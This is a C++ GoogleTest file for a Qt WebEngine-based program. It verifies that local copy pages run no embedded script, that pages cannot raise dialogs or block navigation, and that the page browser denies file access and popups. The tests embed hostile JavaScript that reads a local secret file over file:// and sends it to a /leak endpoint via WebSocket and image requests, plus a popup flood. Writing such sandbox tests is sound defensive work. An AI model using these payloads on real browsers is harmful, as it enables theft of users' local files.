// What a page can do to the user through the program's browsers: a copy shown
// from a file reads no other file, and no page opens a dialog or keeps its
// browser from leaving it.
#include <gtest/gtest.h>

#include <QMessageBox>
#include <QWebEngineView>
#include <functional>
#include <memory>
#include <mutex>
#include <string>
#include <vector>

#include "browser/browser_page.h"
#include "browser/page_browser.h"
#include "browser_fixture.h"
#include "common/message_box_answer.h"
#include "common/web_view_input.h"

namespace {

constexpr const char* kSecret = "QmSecret2718281828";

class PageSafety : public qmtest::BrowserFixture {
 protected:
  void SetUp() override {
    BrowserFixture::SetUp();
    ASSERT_NE(qm::BrowserProfile(), nullptr);
    http_.server().Get(R"(/leak.*)", [this](const httplib::Request& req, httplib::Response& res) {
      std::lock_guard<std::mutex> lock(mutex_);
      leaks_.push_back(req.target);
      res.set_content("", "image/gif");
    });
  }
  std::string WsUrl(const std::string& path) const { return "ws" + Url(path).substr(4); }
  std::vector<std::string> Leaks() {
    std::lock_guard<std::mutex> lock(mutex_);
    return leaks_;
  }
  bool Leaked() {
    for (const std::string& target : Leaks())
      if (target.find(kSecret) != std::string::npos) return true;
    return false;
  }

  std::vector<std::string> leaks_;
};

struct CopyCase {
  const char* name;
  bool localCopy;
  bool leaks;
};

// The same copy in an ordinary page shows that the handler would reach the
// file and the server, so that the silence of a local copy page means what
// it says.
TEST_F(PageSafety, ALocalCopyRunsNoScriptOfItsOwnAndReadsNoFile) {
  ASSERT_TRUE(http_.Start());
  const std::string secret = dir_ + "/secret-marker.txt";
  qmtest::WriteFileBytes(secret, kSecret);
  const std::string leak = "var x=new XMLHttpRequest();try{x.open('GET','file://" + secret +
                           "',false);x.send();}catch(e){}document.title=x.responseText;try{new WebSocket('" +
                           WsUrl("/leak?d=") + "'+encodeURIComponent(x.responseText));}catch(e){}";
  const std::string copy = dir_ + "/copy.htm";
  qmtest::WriteFileBytes(copy, "<html><body><p id=text>Topic text</p><img src=nothing.png onerror=\"" + leak +
                                   "\"></body></html>");
  const CopyCase cases[] = {{"ordinary page", false, true}, {"local copy page", true, false}};
  for (const CopyCase& c : cases) {
    SCOPED_TRACE(c.name);
    {
      std::lock_guard<std::mutex> lock(mutex_);
      leaks_.clear();
    }
    QWebEngineView view;
    auto* page = new qm::TBrowserPage(&view);
    if (c.localCopy) qm::MakeLocalCopyPage(page);
    view.setPage(page);
    bool loaded = false;
    QObject::connect(page, &QWebEnginePage::loadFinished, [&](bool ok) { loaded = ok; });
    view.load(QUrl::fromLocalFile(QString::fromStdString(copy)));
    if (c.leaks) {
      EXPECT_TRUE(qmtest::WaitFor([&] { return Leaked(); })) << ::testing::PrintToString(Leaks());
    } else {
      ASSERT_TRUE(qmtest::WaitFor([&] { return loaded; }));
      qmtest::ServeEvents(700);
      EXPECT_EQ(Leaks(), std::vector<std::string>());
      EXPECT_NE(view.title(), kSecret);
      // The program's own scripts still read the document.
      EXPECT_EQ(qmtest::RunScript(page, "document.getElementById('text').textContent").toString(),
                "Topic text");
    }
  }
}

struct DialogCase {
  const char* name;
  std::function<QWebEngineView*()> make;
  std::function<void(QWebEngineView*, const QUrl&)> go;
};

void Load(QWebEngineView* view, const QUrl& url) { view->load(url); }

QWebEngineView* ViewWith(QWebEnginePage* (*make)(QObject*)) {
  auto* view = new QWebEngineView();
  view->setPage(make(view));
  return view;
}

// Alerts, confirms, prompts and the question on leaving a page are answered
// without a word, in every browser of the program.
TEST_F(PageSafety, NoPageAsksAnythingOrKeepsItsBrowser) {
  Page("/asks",
       "<html><head><title>start</title></head><body>"
       "<p id=p style='height:200px' onclick=\"document.title='clicked'\">x</p><script>"
       "alert('a');var c=confirm('c');var p=prompt('p','d');"
       "window.addEventListener('beforeunload',function(e){e.preventDefault();e.returnValue='stay';});"
       "document.title='asked '+c+' '+p;</script></body></html>");
  Page("/next", "<html><head><title>next</title></head><body>next</body></html>");
  ASSERT_TRUE(http_.Start());
  const DialogCase cases[] = {
      {"a page of the program",
       [] {
         return ViewWith([](QObject* parent) -> QWebEnginePage* { return new qm::TBrowserPage(parent); });
       },
       Load},
      {"the hidden browser",
       [] {
         return ViewWith(
             [](QObject* parent) -> QWebEnginePage* { return new TWebBrowserHookInvoke(parent); });
       },
       Load},
      {"the page browser", [] { return new TPageBrowser(); },
       [](QWebEngineView* view, const QUrl& url) {
         static_cast<TPageBrowser*>(view)->Navigate(url.toString().toStdString());
       }},
  };
  for (const DialogCase& c : cases) {
    SCOPED_TRACE(c.name);
    qmtest::MessageBoxAnswerer dialogs(QMessageBox::Ok);
    std::unique_ptr<QWebEngineView> view(c.make());
    view->resize(400, 300);
    view->show();
    c.go(view.get(), QUrl(QString::fromStdString(Url("/asks"))));
    ASSERT_TRUE(qmtest::WaitFor([&] { return view->title() == "asked false null"; }));
    // A click on the page lets it ask on leaving.
    ASSERT_TRUE(qmtest::ClickElementUntil(view.get(), "#p", [&] { return view->title() == "clicked"; }));
    c.go(view.get(), QUrl(QString::fromStdString(Url("/next"))));
    EXPECT_TRUE(qmtest::WaitFor([&] { return view->title() == "next"; }));
    EXPECT_EQ(dialogs.count, 0) << dialogs.text.toStdString();
  }
}

// The page browser shows a topic as a browser does, scripts and all: the
// page reads no local file, and its windows are refused.
TEST_F(PageSafety, APageBrowserGivesAPageNeitherFilesNorWindows) {
  const std::string secret = dir_ + "/secret-marker.txt";
  qmtest::WriteFileBytes(secret, kSecret);
  Page("/topic",
       "<html><head><title>topic</title></head><body><p id=p style='height:200px' "
       "onclick=\"for(var i=0;i<1000;i++)window.open('/w'+i);document.title='clicked'\">x</p><script>"
       "for(var i=0;i<1000;i++)window.open('/w'+i);"
       "var x=new XMLHttpRequest();try{x.open('GET','file://" +
           secret +
           "',false);x.send();}catch(e){}"
           "new Image().src='/leak?d='+encodeURIComponent(x.responseText);"
           "document.title='opened';</script></body></html>");
  ASSERT_TRUE(http_.Start());
  TPageBrowser browser;
  browser.resize(400, 300);
  browser.show();
  const int pages = qm::BrowserPageCount();
  ASSERT_TRUE(browser.Navigate(Url("/topic")));
  ASSERT_TRUE(qmtest::WaitFor([&] { return browser.title() == "opened"; }));
  ASSERT_TRUE(qmtest::ClickElementUntil(&browser, "#p", [&] { return browser.title() == "clicked"; }));
  ASSERT_TRUE(qmtest::WaitFor([&] { return Leaks().size() == 1; }));
  EXPECT_FALSE(Leaked());
  EXPECT_EQ(qm::BrowserPageCount(), pages);
  EXPECT_FALSE(browser.Navigate("file://" + secret));
}

}  // namespace
